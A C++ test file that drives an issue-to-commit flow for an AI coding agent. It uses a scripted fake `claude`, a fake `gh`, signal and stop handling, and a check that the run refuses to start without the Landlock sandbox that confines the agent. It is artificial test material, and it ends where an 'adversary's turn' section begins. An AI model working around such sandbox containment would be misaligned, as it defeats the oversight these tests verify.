// `pellumbrix issue-flow` end to end, as a child process: the chat side starts the
// first coding turn through the local runner with the built program as the engine,
// on a Claude route whose fake `claude` edits a Markdown file; the flow waits for
// that turn, gates the change, commits and lands it. Git runs for real against a
// bare origin; GitHub is a fake `gh` first on PATH.
#include <gtest/gtest.h>

#include <signal.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <optional>
#include <string>
#include <tuple>
#include <vector>

#include <fmt/format.h>

#include <nlohmann/json.hpp>

#include "background/task_paths.h"
#include "fixture.h"
#include "platform/clock.h"
#include "platform/files.h"
#include "platform/process.h"
#include "platform/text.h"
#include "quorb/issue/run.h"
#include "quorb/runs/autostart.h"
#include "quorb/runs/runner.h"
#include "quorb/task/command.h"
#include "quorb/task/quorb_v1.h"
#include "quorb/task/store.h"
#include "quorb/task/targets.h"
#include "quorb_boundary/landlock.h"
#include "support/adversary.h"
#include "support/as_user.h"
#include "support/chat_side.h"
#include "support/env.h"
#include "support/eventually.h"
#include "support/fake_gh.h"
#include "support/fake_program.h"
#include "support/listener.h"
#include "support/process_end.h"
#include "support/programs.h"
#include "support/sandbox_probe.h"
#include "support/task_submit.h"
#include "support/temp_dir.h"

namespace quorb_issue_program_test {
namespace {

namespace issue_run = quorb::task::issue_run;
namespace local = quorb::task::local;
using Json = nlohmann::ordered_json;
using Provider = pellumbrix_loop::capacity::Provider;

// The person's settings, where the engine's owner (which reads HOME's) finds them
// as well; a build slot asks for no more than a gigabyte of free space.
constexpr std::string_view kProgramSettings =
    R"({"schema":"velquarine.settings.v1","quorb":{"providers":["claude:opus"],"claude":"loop","slot_free_gb":1}})";

// A claude whose first step appends to the notes with a command and whose next one
// finishes with a reply.
constexpr std::string_view kNotesClaude = R"(#!/bin/bash
IFS= read -r line
state="$(/usr/bin/dirname "$0")/stepped"
if [ ! -e "$state" ]; then
  : > "$state"
  printf '%s\n' '{"type":"result","subtype":"success","is_error":false,"result":"","structured_output":{"rationale":"edit","commands":["printf \"Run it twice.\\n\" >> NOTES.md"],"view":[],"freeze_tests":false,"expand":[],"finished":false,"reply":"","ask":"none"},"total_cost_usd":0.125,"usage":{"input_tokens":10,"output_tokens":7}}'
else
  printf '%s\n' '{"type":"result","subtype":"success","is_error":false,"result":"","structured_output":{"rationale":"done","commands":[],"view":[],"freeze_tests":false,"expand":[],"finished":true,"reply":"Noted how to run it.","ask":"none"},"total_cost_usd":0.125,"usage":{"input_tokens":10,"output_tokens":7}}'
fi
)";

// A claude that says it started and then works until it is stopped.
constexpr std::string_view kBusyClaude = R"(#!/bin/bash
: > "$(/usr/bin/dirname "$0")/started"
exec /bin/sleep 600
)";

// The same, saying its process id.
constexpr std::string_view kBusyClaudeWithId = R"(#!/bin/bash
echo $$ > "$(/usr/bin/dirname "$0")/started.writing"
/bin/mv "$(/usr/bin/dirname "$0")/started.writing" "$(/usr/bin/dirname "$0")/started"
exec /bin/sleep 600
)";

struct Ran {
  std::optional<int> code;
  std::string out;
  std::string err;
};

struct ProgramFixture : ::testing::Test {
  quorb_land_tests::Repositories repos;
  std::filesystem::path store = repos.dir / "store";
  std::filesystem::path bin = repos.dir / "bin";
  // The task's worktree: a linked worktree of the clone, as the chat side makes it.
  std::filesystem::path task = repos.dir / "task";
  // The path the chat side names the workspace by: the worktree, or a link to it.
  std::filesystem::path workspace = task;
  test_support::FakeGh gh{repos.dir / "gh"};
  test_support::EnvGuard env;

  ProgramFixture() {
    // The engine's owner outlives the program that launched it; this process
    // takes it in and reaps it.
    EXPECT_EQ(::prctl(PR_SET_CHILD_SUBREAPER, 1), 0);
    env.set("HOME", repos.dir.path().string())
        .set("PATH", gh.bin().string() + ":/usr/bin:/bin")
        .set("VELQUARINE_SETTINGS", repos.dir.write(".velquarine/settings.json", kProgramSettings).string())
        .set("VELQUARINE_LEASE_ROOT", (repos.dir / "leases").string())
        .set("CLAUDE_BIN", (bin / "claude").string())
        // Decisions go to a closed port of loopback: the turns run without them.
        .set("VELQUARINE_DECISIONS_URL", "http://127.0.0.1:9")
        .unset("VELQUARINE_QUORB_PLACEMENT")
        .unset("VELQUARINE_LAND_QUEUE")
        .unset("VANTELBY_API_KEY")
        .unset("VELQUARINE_ORWICK_HOSTED");
    repos.git(repos.work, {"config", "user.name", "Quorb Test"});
    repos.commit(repos.work, {{"NOTES.md", "# Notes\n"}}, "Notes");
    repos.git(repos.work, {"push", "-q", "origin", "HEAD:main"});
    repos.git(repos.work, {"worktree", "add", "-q", "-b", "quorb/t1", task.string(), "origin/main"});
    gh.on_prefix({"issue", "comment"}, {})
        .on_prefix({"issue", "close"}, {})
        .on_prefix({"issue", "edit"}, {})
        .on_prefix({"pr", "create"}, {"https://github.com/o/r/pull/9\n"})
        .on_prefix({"api"}, {"", "the board is out of reach", 1});
  }
  ~ProgramFixture() override {
    while (::waitpid(-1, nullptr, WNOHANG) > 0) {
    }
  }

  // The chat side: submits the task, keeps its local record, starts the first turn
  // with the built program as the engine, then hands the flow over.
  void chat_starts(const Json& policy) {
    quorb::task::Command submit = test_support::submit_command(
        "t1", {.workspace = workspace.string(),
               .model = "opus",
               .title = "Say how to run it",
               .prompt = "Issue #7: the notes do not say how to run it."});
    ASSERT_TRUE(local::Local::apply(store, submit));
    test_support::ChatSide(store, "t1").create_record(workspace.string());
    auto record = *local::record(store, "t1");

    auto runner = local::Local::here(store);
    runner.controller = std::filesystem::path(PELLUMBRIX_BIN);
    runner.probe = [](Provider) -> pellumbrix_loop::capacity::Connection {
      return pellumbrix_loop::capacity::Connected{};
    };
    auto policy_now = runner.policy(record.project);
    ASSERT_TRUE(policy_now) << policy_now.error().message();
    auto shaped = runner.shaped(*policy_now, std::nullopt, false, false);
    ASSERT_TRUE(shaped) << shaped.error().message();
    auto chosen = runner.choose_asking(shaped->policy, shaped->routing, shaped->provider);
    ASSERT_TRUE(chosen) << chosen.error().message();
    auto task = quorb::task::Store::open(store)->show("t1");
    ASSERT_TRUE(task);
    auto launched = runner.launch(shaped->policy, chosen->routes, chosen->runner, *task, record, std::nullopt);
    ASSERT_TRUE(launched) << launched.error().message();
    hand_over(policy);
  }

  // The chat side's hand-over: the first flow record and the job.
  void hand_over(const Json& policy) {
    issue_run::Flow flow;
    flow.task = "t1";
    flow.link.repository = "o/r";
    flow.link.number = 7;
    flow.link.url = "https://github.com/o/r/issues/7";
    flow.link.title = "Say how to run it";
    flow.link.outcome = "working";
    flow.stage = issue_run::Stage{issue_run::Stage::FindingFiles{}};
    ASSERT_TRUE(issue_run::save(store, flow));
    Json job = Json::parse(R"({"schema":"velquarine.quorb.issue-job.v1","task":"t1","repository":"o/r",
      "issue":{"number":7,"title":"Say how to run it","body":"The notes do not say how to run it.",
               "url":"https://github.com/o/r/issues/7","open":true,"comments":[]},"branch":"main"})");
    job["policy"] = policy;
    job["top"] = repos.work.string();
    ASSERT_TRUE(platform::files::write_atomic(issue_run::job_path(store, "t1"), job.dump()));
  }

  // `pellumbrix issue-flow --store S --task t1`, started now; `wait` reads it out.
  std::optional<platform::process::Child> start_flow() {
    platform::process::Command command(PELLUMBRIX_BIN);
    command.args(std::vector<std::string>{"issue-flow", "--store", store.string(), "--task", "t1"});
    command.inherit_env();
    command.standard_output(platform::process::Stdio::Pipe).standard_error(platform::process::Stdio::Pipe);
    auto child = platform::process::spawn(command);
    EXPECT_TRUE(child.has_value());
    if (!child) return std::nullopt;
    return std::move(*child);
  }
  static Ran wait(platform::process::Child& child) {
    Ran ran;
    platform::process::Wait how;
    how.stdout_end = how.stderr_end = true;
    how.on_stdout = [&](std::string_view bytes) { ran.out += bytes; };
    how.on_stderr = [&](std::string_view bytes) { ran.err += bytes; };
    (void)child.wait(how);
    if (auto status = child.reap()) ran.code = status->code;
    return ran;
  }

  std::vector<std::vector<std::string>> gh_calls(const std::string& first, const std::string& second) {
    std::vector<std::vector<std::string>> out;
    for (const auto& call : gh.calls()) {
      if (call.args.size() >= 2 && call.args[0] == first && call.args[1] == second) out.push_back(call.args);
    }
    return out;
  }
  static std::string after(const std::vector<std::string>& args, const std::string& flag) {
    for (std::size_t i = 0; i + 1 < args.size(); ++i) {
      if (args[i] == flag) return args[i + 1];
    }
    return {};
  }
};

// The policy's way of landing, one run each.
struct LandingPolicy : ProgramFixture, ::testing::WithParamInterface<std::string> {};

TEST_P(LandingPolicy, TheFlowLandsTheTurnsChange) {
  const std::string queue = "file://" + (repos.dir / "queue").string();
  const std::string land = GetParam();
  const std::string before = repos.origin_main();
  test_support::fake_program(bin, "claude", kNotesClaude);
  Json policy{{"land", land}};
  if (land == "queue") policy["queue"] = queue;
  chat_starts(policy);
  auto child = start_flow();
  ASSERT_TRUE(child);
  const Ran ran = wait(*child);
  ASSERT_EQ(ran.code, 0) << ran.err << ran.out;
  ASSERT_TRUE(ran.out.ends_with("}\n")) << ran.out;
  const Json printed = Json::parse(ran.out);
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_TRUE(flow->finished);
  ASSERT_EQ(flow->link.commits.size(), 1u) << ran.out;
  const std::string commit = flow->link.commits[0];
  EXPECT_EQ(printed,
            (Json{{"task", "t1"}, {"outcome", flow->link.outcome}, {"closing", flow->closing}, {"commits", {commit}}}));
  EXPECT_EQ(repos.git(repos.origin, {"show", commit + ":NOTES.md"}), "# Notes\nRun it twice.");
  EXPECT_EQ(repos.git(repos.origin, {"log", "-1", "--format=%s%n%n%b", commit}),
            "Say how to run it\n\nNoted how to run it.\n\nWorked by Quorb from a Velquarine chat (claude opus) "
            "for issue #7.\nIssue: https://github.com/o/r/issues/7");
  std::vector<std::string> comments;
  std::vector<std::string> closes;
  const auto calls = gh.calls();
  for (const auto& call : calls) {
    const auto& args = call.args;
    if (args.size() >= 2 && args[0] == "issue" && args[1] == "comment") comments.push_back(after(args, "--body"));
    if (args.size() >= 2 && args[0] == "issue" && args[1] == "close") closes.push_back(args.at(2));
  }
  ASSERT_EQ(comments.size(), 1u);
  if (land == "main") {
    EXPECT_EQ(printed["outcome"], "landed");
    EXPECT_EQ(repos.origin_main(), commit);
    EXPECT_EQ(flow->closing,
              fmt::format("Landed {} on main, commented the evidence, and closed #7.", commit.substr(0, 10)));
    EXPECT_EQ(closes, std::vector<std::string>{"7"});
    EXPECT_EQ(comments[0],
              fmt::format("Quorb landed this on `main` in [{}](https://github.com/o/r/commit/{}) and closed the "
                          "issue.\n\n**What Quorb did**\n\nNoted how to run it.\n\n**Files**\n\n- modified "
                          "`NOTES.md` (+1 -0)\n\n**Commit**\n\n- `{}` by `{}`\n\n**Checks**\n\n- No Rust package "
                          "changed, so the host ran no "
                          "tests.\n- The diff checks ran: style, figures with no source, broken links, code that "
                          "depends on what changed, and plain wording.\n- The checks passed on the exact change "
                          "that landed.\n\n**Run**: task `t1`, 1 turn (0 fix turns) on claude opus, from a "
                          "Velquarine chat on the owner's computer.\n\n**Landing**: 1 attempt, 0 refused "
                          "pushes, checks re-run 0 times and skipped 0 times after a rebase.\n- Attempt 1: "
                          "`main` had not moved.\n",
                          commit.substr(0, 10), commit, commit.substr(0, 7),
                          repos.git(repos.origin, {"log", "-1", "--format=%an <%ae>", commit})));
  } else if (land == "pull_request") {
    EXPECT_EQ(printed["outcome"], "pull_request");
    EXPECT_EQ(repos.origin_main(), before);
    EXPECT_EQ(repos.git(repos.origin, {"rev-parse", "quorb/issue-7-t1"}), commit);
    EXPECT_EQ(flow->closing, "Opened pull request https://github.com/o/r/pull/9.");
    EXPECT_EQ(comments[0], "Quorb opened https://github.com/o/r/pull/9 for this issue; the checks pass on it.");
    const auto opened = gh_calls("pr", "create");
    ASSERT_EQ(opened.size(), 1u);
    for (const auto& call : calls) {
      if (call.args.size() >= 2 && call.args[0] == "pr") {
        EXPECT_EQ(call.cwd, repos.work.string()) << "the job's top";
      }
    }
    EXPECT_TRUE(after(opened[0], "--body")
                    .starts_with("Quorb's change for https://github.com/o/r/issues/7.\n\n**What Quorb did**\n\n"
                                 "Noted how to run it.\n\n**Files**\n\n- modified `NOTES.md` (+1 -0)\n\n"))
        << after(opened[0], "--body");
    EXPECT_TRUE(after(opened[0], "--body").ends_with("\n\nCloses #7"));
    EXPECT_TRUE(closes.empty());
  } else {
    EXPECT_EQ(printed["outcome"], "queued");
    EXPECT_EQ(repos.origin_main(), before);
    ASSERT_TRUE(flow->stage);
    const auto* queued = std::get_if<issue_run::Stage::Queued>(&flow->stage->at);
    ASSERT_NE(queued, nullptr);
    EXPECT_EQ(repos.git(repos.origin, {"rev-parse", "land/" + queued->entry}), commit);
    EXPECT_TRUE(std::filesystem::exists(repos.dir / "queue" / "entries" / (queued->entry + ".json")));
    EXPECT_EQ(flow->closing, fmt::format("Queued {} to land on main (entry {}, branch land/{}); #7 closes when it "
                                         "lands.",
                                         commit.substr(0, 10), queued->entry, queued->entry));
    EXPECT_TRUE(closes.empty());
  }
  EXPECT_FALSE(std::filesystem::exists(issue_run::stop_path(store, "t1")));
}

INSTANTIATE_TEST_SUITE_P(Policies, LandingPolicy, ::testing::Values("main", "pull_request", "queue"));

// A workspace the chat side names through a symbolic link is the same worktree to
// every part of the flow: the turn runs, and its change lands as a pull request.
TEST_F(ProgramFixture, AWorkspaceNamedThroughALinkLandsAsAPullRequest) {
  workspace = repos.dir / "linked-task";
  std::filesystem::create_directory_symlink(task, workspace);
  test_support::fake_program(bin, "claude", kNotesClaude);
  chat_starts(Json{{"land", "pull_request"}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  const Ran ran = wait(*child);
  ASSERT_EQ(ran.code, 0) << ran.err << ran.out;
  const Json printed = Json::parse(ran.out);
  EXPECT_EQ(printed["outcome"], "pull_request") << ran.out;
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  ASSERT_EQ(flow->link.commits.size(), 1u) << ran.out;
  EXPECT_EQ(repos.git(repos.origin, {"rev-parse", "quorb/issue-7-t1"}), flow->link.commits[0]);
  EXPECT_EQ(repos.git(repos.origin, {"show", flow->link.commits[0] + ":NOTES.md"}), "# Notes\nRun it twice.");
  EXPECT_EQ(gh_calls("pr", "create").size(), 1u);
}

TEST_F(ProgramFixture, AStopDuringTheTurnEndsTheFlowWithNothingLanded) {
  test_support::fake_program(bin, "claude", kBusyClaude);
  const std::string before = repos.origin_main();
  chat_starts(Json{{"land", "main"}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  ASSERT_TRUE(test_support::wait_for_file(bin / "started"));
  ASSERT_TRUE(platform::files::write_atomic(issue_run::stop_path(store, "t1"), "stop\n"));
  const Ran ran = wait(*child);
  ASSERT_EQ(ran.code, 0) << ran.err;
  const Json printed = Json::parse(ran.out);
  EXPECT_EQ(printed, (Json{{"task", "t1"},
                           {"outcome", "stopped"},
                           {"closing", "Nothing landed; #7 stays open with a comment."},
                           {"commits", Json::array()}}));
  EXPECT_EQ(repos.origin_main(), before);
  EXPECT_TRUE(gh_calls("issue", "close").empty());
  const auto comments = gh_calls("issue", "comment");
  ASSERT_FALSE(comments.empty());
  EXPECT_EQ(after(comments[0], "--body"),
            "Quorb stopped working on this before it landed anything: Quorb stopped: the task was stopped, or its "
            "host refused to go on. The stop request said: Stopped by the person who started it. The issue stays "
            "open.\n\n**How far it got**: the worktree has no change.\n\n**Run**: task `t1`, 1 turn (0 fix turns) "
            "on claude opus, from a Velquarine chat on the owner's computer.\n\n<!-- velquarine-quorb-release -->");
  EXPECT_FALSE(std::filesystem::exists(issue_run::stop_path(store, "t1")));
}

// A turn whose start the engine refuses (here: the workspace is the repository's main
// checkout, the clone itself) ends the flow at once with the refusal, whole, in its
// closing line, its notes and its comment, counting no turn and naming no worktree,
// the checkout in the person's home named from "~"; the person's checkout is left as
// it was, their own work in it unstaged.
TEST_F(ProgramFixture, ARefusedStartEndsTheFlowAtOnceWithItsReason) {
  workspace = repos.work;
  test_support::fake_program(bin, "claude", kNotesClaude);
  std::ofstream(repos.work / "draft.txt") << "the person's own\n";
  chat_starts(Json{{"land", "main"}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  const Ran ran = wait(*child);
  EXPECT_EQ(ran.code, 3) << ran.err << ran.out;
  const std::string main = "~/work";
  const std::string reason = fmt::format(
      "Quorb could not start: the workspace is a repository's main checkout, not a linked worktree: make one for "
      "the task with `git -C {0} worktree add -b quorb/t1 {0}-t1` and name that folder as the task's workspace.",
      main);
  const std::string closing = reason + " Nothing was pushed; #7 stays open with a comment.";
  EXPECT_EQ(Json::parse(ran.out),
            (Json{{"task", "t1"}, {"outcome", "failed"}, {"closing", closing}, {"commits", Json::array()}}));
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_TRUE(flow->finished);
  EXPECT_EQ(flow->closing, closing);
  ASSERT_FALSE(flow->notes.empty());
  EXPECT_EQ(flow->notes.back().text, closing);
  for (const auto& note : flow->notes) EXPECT_EQ(note.after_turn, 0u) << note.text;
  const auto comments = gh_calls("issue", "comment");
  ASSERT_FALSE(comments.empty());
  EXPECT_EQ(after(comments[0], "--body"),
            "Quorb tried this issue and did not land a change. " + reason +
                "\n\nNothing was pushed, and the issue stays open.\n\n**Run**: task `t1`, 0 turns (0 fix turns), "
                "from a Velquarine chat on the owner's computer.\n\n<!-- velquarine-quorb-release -->");
  EXPECT_FALSE(std::filesystem::exists(bin / "stepped")) << "the agent started";
  EXPECT_EQ(repos.git(repos.work, {"status", "--porcelain"}), "?? draft.txt");
  const auto task = quorb::task::Store::open(store)->show("t1");
  ASSERT_TRUE(task);
  EXPECT_EQ(task->execution, quorb::task::Execution::failed);
}

// A kernel whose Landlock is older than the run's sandbox needs (here the setting
// that lowers the version used) drives nothing: exit 2 and one line that names what
// is missing and the version needed; the flow's record stays as the chat side left
// it, and GitHub hears nothing.
TEST_F(ProgramFixture, AKernelTheSandboxCannotStandOnDrivesNothing) {
  hand_over(Json{{"land", "main"}});
  env.set("VELQUARINE_LANDLOCK_VERSION", "0");
  auto child = start_flow();
  ASSERT_TRUE(child);
  const Ran ran = wait(*child);
  EXPECT_EQ(ran.code, 2);
  EXPECT_EQ(ran.out, "");
  EXPECT_EQ(
      ran.err,
      fmt::format("{{\"error\":\"The issue flow cannot start its agents inside the run's sandbox: "
                  "VELQUARINE_LANDLOCK_VERSION=0 turns Landlock off for the run's sandbox, which needs it to keep "
                  "the agent's writes where its work is and the agent from this account's services (Landlock "
                  "version 6; this kernel has version {}): unset it or set it to 6 or more\"}}\n",
                  quorb_boundary::landlock::abi()));
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_FALSE(flow->finished);
  EXPECT_EQ(flow->link.outcome, "working");
  EXPECT_TRUE(gh.calls().empty());
}

// What a service manager, `timeout` or a closed terminal sends, and Ctrl-C. The
// flow stops at once: it asks the engine's owner to stop the turn and does not wait
// for it, reaches GitHub no more, records the stop as a signal's and exits 1.
struct SignalledFlow : ProgramFixture, ::testing::WithParamInterface<int> {};

TEST_P(SignalledFlow, ASignalStopsTheFlowAtOnceAndExitsOne) {
  test_support::fake_program(bin, "claude", kBusyClaudeWithId);
  const std::string before = repos.origin_main();
  chat_starts(Json{{"land", "main"}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  // The flow marks its record with its process id once it watches for signals.
  ASSERT_TRUE(test_support::wait_for_change(issue_run::flow_path(store, "t1"), [&] {
    const auto flow = issue_run::load(store, "t1");
    return flow && flow->process_id == static_cast<std::uint32_t>(child->id());
  }));
  ASSERT_TRUE(test_support::wait_for_file(bin / "started"));
  const auto engine =
      platform::text::unsigned_decimal(platform::text::trim_white_space(test_support::read_text(bin / "started")));
  ASSERT_TRUE(engine);
  const test_support::ProcessEnd engine_end(static_cast<pid_t>(*engine));
  ASSERT_EQ(::kill(child->id(), GetParam()), 0);
  const Ran ran = wait(*child);
  ASSERT_EQ(ran.code, 1) << ran.err;
  EXPECT_EQ(Json::parse(ran.out),
            (Json{{"task", "t1"},
                  {"outcome", "stopped"},
                  {"closing", "Interrupted by a signal (Ctrl-C, SIGTERM or SIGHUP): nothing landed; #7 stays open, "
                              "without a comment."},
                  {"commits", Json::array()}}));
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_TRUE(flow->finished);
  EXPECT_EQ(flow->link.outcome, "stopped");
  EXPECT_EQ(repos.origin_main(), before);
  EXPECT_TRUE(gh_calls("issue", "comment").empty());
  EXPECT_EQ(quorb::task::Store::open(store)->show("t1")->cancellation_reason, std::string(issue_run::interrupted_stop));
  // The engine's owner stops the turn on the cancel.
  EXPECT_TRUE(!engine_end.watching() || engine_end.wait()) << "claude still runs";
  EXPECT_FALSE(std::filesystem::exists(issue_run::stop_path(store, "t1")));
}

INSTANTIATE_TEST_SUITE_P(Signals, SignalledFlow, ::testing::Values(SIGTERM, SIGHUP, SIGINT),
                         [](const ::testing::TestParamInfo<int>& info) {
                           return std::string(sigabbrev_np(info.param));
                         });

// A closed standard output (`| head`, a launcher that went away) is an interrupt
// too: the flow finds it closed at its last line and exits 1, as after a signal,
// instead of dying of SIGPIPE; its record stays as the flow ended.
TEST_F(ProgramFixture, AClosedOutputEndsTheFlowAsAnInterruptDoes) {
  test_support::fake_program(bin, "claude", kNotesClaude);
  chat_starts(Json{{"land", "main"}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  child->stdout_pipe.reset();
  const Ran ran = wait(*child);
  EXPECT_EQ(ran.code, 1) << ran.err;
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_TRUE(flow->finished);
  EXPECT_EQ(flow->link.outcome, "landed");
  EXPECT_EQ(flow->link.commits.size(), 1u);
}

// A claude whose first step appends to `file` and whose next one finishes.
std::string editing_claude(std::string_view file) {
  std::string script(kNotesClaude);
  const std::string from = "printf \\\"Run it twice.\\\\n\\\" >> NOTES.md";
  script.replace(script.find(from), from.size(), fmt::format("printf \\\"// edited\\\\n\\\" >> {}", file));
  return script;
}

// The outside program the flow waits on when the signal comes: it says it started
// (its marker) and then waits for ever; a filter or merge driver of the person's
// hangs in the git the flow runs. The signal stops it and every process it started
// at once, and the flow ends stopped without running git (but to put back its
// rebase) or reaching the network again, the turn's edit in the worktree.
struct Blocked {
  const char* name;
  const char* edited;  // the file the turn changes
  const char* noted;   // how a note of the flow's record of it starts, if any
  int signal = SIGTERM;
  const char* land = "pull_request";
};
void PrintTo(const Blocked& blocked, std::ostream* out) { *out << blocked.name; }
struct BlockedFlow : ProgramFixture, ::testing::WithParamInterface<Blocked> {};

TEST_P(BlockedFlow, ASignalStopsTheOutsideProgramTheFlowWaitsOn) {
  const Blocked& c = GetParam();
  const std::filesystem::path fakes = repos.dir / "fakes";
  std::vector<std::filesystem::path> markers = {repos.dir / "blocked"};
  const std::string blocking =
      "echo $$ > \"$MARKER.new\" && /bin/mv \"$MARKER.new\" \"$MARKER\"\nexec /bin/sleep 1000\n";
  // The person's hook runs inside the run's sandbox, which writes nothing the test
  // sees: it says it started by connecting to the test over loopback.
  const test_support::Listener hook_started = test_support::Listener::loopback();
  const std::string_view name(c.name);
  const bool hook = name == "pre-commit hook" || name == "pre-push hook";
  // A filter or merge driver of the person's, which git starts inside the sandbox,
  // sleeps for a time no other program asks for, by which the test finds it in the
  // process table.
  const bool person_program = name == "clean filter" || name == "merge driver";
  const std::string seconds = std::to_string(800000 + ::getpid() % 90000);
  const std::string sleeping = std::string("/bin/sleep") + '\0' + seconds + '\0';
  if (person_program) {
    markers.clear();
    const bool filter = name == "clean filter";
    const std::filesystem::path attributes = repos.dir.write("attributes",
                                                             filter ? "*.txt filter=slow\n" : "NOTES.md merge=slow\n");
    const std::string_view setting = filter ? "[filter \"slow\"]\n\tclean" : "[merge \"slow\"]\n\tdriver";
    const std::string config = fmt::format("[core]\n\tattributesFile = {}\n{} = \"sh -c '/bin/sleep {}; cat'\"\n",
                                           attributes.string(), setting, seconds);
    env.set("GIT_CONFIG_GLOBAL", repos.dir.write(".gitconfig", config).string());
    // The target moves under the change: the landing's rebase merges the notes.
    if (!filter) repos.move_target({{"NOTES.md", "# Notes\nFrom the target.\n"}}, "Target notes");
  } else if (hook) {
    ASSERT_TRUE(hook_started.listening());
    markers.clear();
    test_support::fake_program(
        fakes / "hooks", std::string(name.substr(0, name.find(' '))),
        fmt::format("#!/bin/bash\nexec 3<>/dev/tcp/127.0.0.1/{}\nexec /bin/sleep 1000\n", hook_started.port()));
    env.set(
        "GIT_CONFIG_GLOBAL",
        repos.dir.write(".gitconfig", fmt::format("[core]\n\thooksPath = {}\n", (fakes / "hooks").string())).string());
  } else if (std::string_view(c.name) == "gh pr create") {
    test_support::fake_program(fakes, "gh",
                               fmt::format("if [ \"$1 $2\" = \"pr create\" ]; then\n{}fi\nexec {} \"$@\"\n", blocking,
                                           (gh.bin() / "gh").string()));
  } else if (std::string_view(c.name) == "git push") {
    // A remote helper git runs for the push, in git's process group.
    test_support::fake_program(fakes, "git-remote-blocking", blocking);
    repos.git(repos.work, {"remote", "set-url", "--push", "origin", "blocking::nowhere"});
  } else {
    // The gate's cargo runs inside the run's sandbox, where the worktree is read-only
    // and only the gate's build slot (one of the repository's) is writable.
    markers.clear();
    for (unsigned n = 0; n < 4; ++n) {
      markers.push_back(quorb::task::targets::slot_folder(background::task_paths::task_targets(store),
                                                          std::filesystem::canonical(repos.work / ".git"), n) /
                        ".cargo-started");
    }
    test_support::fake_program(fakes, "cargo", "MARKER=\"$CARGO_TARGET_DIR/.cargo-started\"\n" + blocking);
  }
  env.set("PATH", fakes.string() + ":" + gh.bin().string() + ":/usr/bin:/bin")
      .set("MARKER", markers.empty() ? std::string() : markers.front().string());
  test_support::fake_program(bin, "claude", editing_claude(c.edited));
  const std::string before = repos.origin_main();
  chat_starts(Json{{"land", c.land}});
  auto child = start_flow();
  ASSERT_TRUE(child);
  const auto sleeps = [&sleeping] { return !test_support::processes_running(sleeping).empty(); };
  bool started = (hook && hook_started.awaited()) || (person_program && test_support::eventually(sleeps));
  for (int round = 0; round < 240 && !started && !markers.empty(); ++round) {
    for (const auto& marker : markers) {
      started = started || test_support::wait_for_file(marker, std::chrono::milliseconds(250) / markers.size());
    }
  }
  ASSERT_TRUE(started) << c.name;
  auto blocked = platform::process::Descendants::below(child->id());
  EXPECT_GT(blocked.size(), 0u);
  const std::size_t gh_before = gh.calls().size();
  const test_support::ProcessEnd flow_end(child->id());
  ASSERT_EQ(::kill(child->id(), c.signal), 0);
  // The bound turns a flow that waits on what it was to stop into a failure.
  const bool flow_ended = flow_end.wait(std::chrono::seconds(60));
  if (!flow_ended) ::kill(child->id(), SIGKILL);
  ASSERT_TRUE(flow_ended) << "the flow still runs after the signal";
  const Ran ran = wait(*child);
  ASSERT_EQ(ran.code, 1) << ran.err;
  EXPECT_TRUE(blocked.await_end(std::chrono::seconds(60), platform::clock::real())) << "a fake still runs";
  if (person_program) {
    // Nothing of the run is left: not the person's program, which ran in a sandbox
    // of its own session, nor what started it.
    const bool gone = test_support::none_left_running(sleeping);
    EXPECT_TRUE(gone) << "the person's " << c.name << " still runs";
  }
  // The turn's edit stays in the worktree.
  EXPECT_NE(test_support::read_text(task / c.edited).find("// edited"), std::string::npos);
  const Json printed = Json::parse(ran.out);
  EXPECT_EQ(printed["outcome"], "stopped") << ran.out;
  EXPECT_EQ(printed["closing"],
            "Interrupted by a signal (Ctrl-C, SIGTERM or SIGHUP): nothing landed; #7 stays open, without a comment.");
  const auto flow = issue_run::load(store, "t1");
  ASSERT_TRUE(flow);
  EXPECT_TRUE(flow->finished);
  EXPECT_EQ(gh.calls().size(), gh_before) << "gh ran after the signal";
  EXPECT_EQ(repos.origin_main(), before);
  // The record says what the signal cut short, and that nothing reached the
  // network after it.
  std::vector<std::string> notes;
  for (const auto& note : flow->notes) notes.push_back(note.text);
  const auto noted = [&](const std::string& start) {
    return std::ranges::any_of(notes, [&start](const std::string& text) { return text.starts_with(start); });
  };
  if (c.noted != nullptr) EXPECT_TRUE(noted(c.noted)) << Json(notes).dump(1);
  if (name == "cargo") EXPECT_FALSE(noted("The checks pass.")) << "the gate's cargo was stopped";
  // No git runs after the signal: the change is kept on no branch.
  EXPECT_FALSE(std::ranges::any_of(notes, [](const std::string& text) {
    return text.find("quorb/stranded-t1") != std::string::npos;
  })) << Json(notes).dump(1);
}

INSTANTIATE_TEST_SUITE_P(Programs, BlockedFlow,
                         ::testing::Values(Blocked{"gh pr create", "NOTES.md",
                                                   "The pull request was not opened: gh pr create was stopped by an "
                                                   "interrupt (Ctrl-C, SIGTERM or SIGHUP)"},
                                           Blocked{"git push", "NOTES.md",
                                                   "Git could not push quorb/issue-7-t1: git push was stopped by an "
                                                   "interrupt (Ctrl-C, SIGTERM or SIGHUP)"},
                                           Blocked{"cargo", "c/src/lib.rs", nullptr},
                                           Blocked{"pre-commit hook", "NOTES.md",
                                                   "The person's pre-commit hook was stopped by an interrupt (Ctrl-C, "
                                                   "SIGTERM or SIGHUP)"},
                                           Blocked{"pre-push hook", "NOTES.md",
                                                   "Git could not push quorb/issue-7-t1: The person's pre-push hook "
                                                   "was stopped by an interrupt (Ctrl-C, SIGTERM or SIGHUP)",
                                                   SIGINT},
                                           Blocked{"clean filter", "notes.txt", nullptr, SIGINT},
                                           Blocked{"merge driver", "NOTES.md", "`main` moved by 1 commit to ", SIGTERM,
                                                   "main"}),
                         [](const ::testing::TestParamInfo<Blocked>& info) {
                           std::string name = info.param.name;
                           for (char& letter : name) {
                             if (letter == ' ' || letter == '-') letter = '_';
                           }
                           return name;
                         });

// ---- an adversary's turn ----

// Claude Code, running in its own session (full access), behind the run's sandbox.
constexpr std::string_view kSessionSettings =
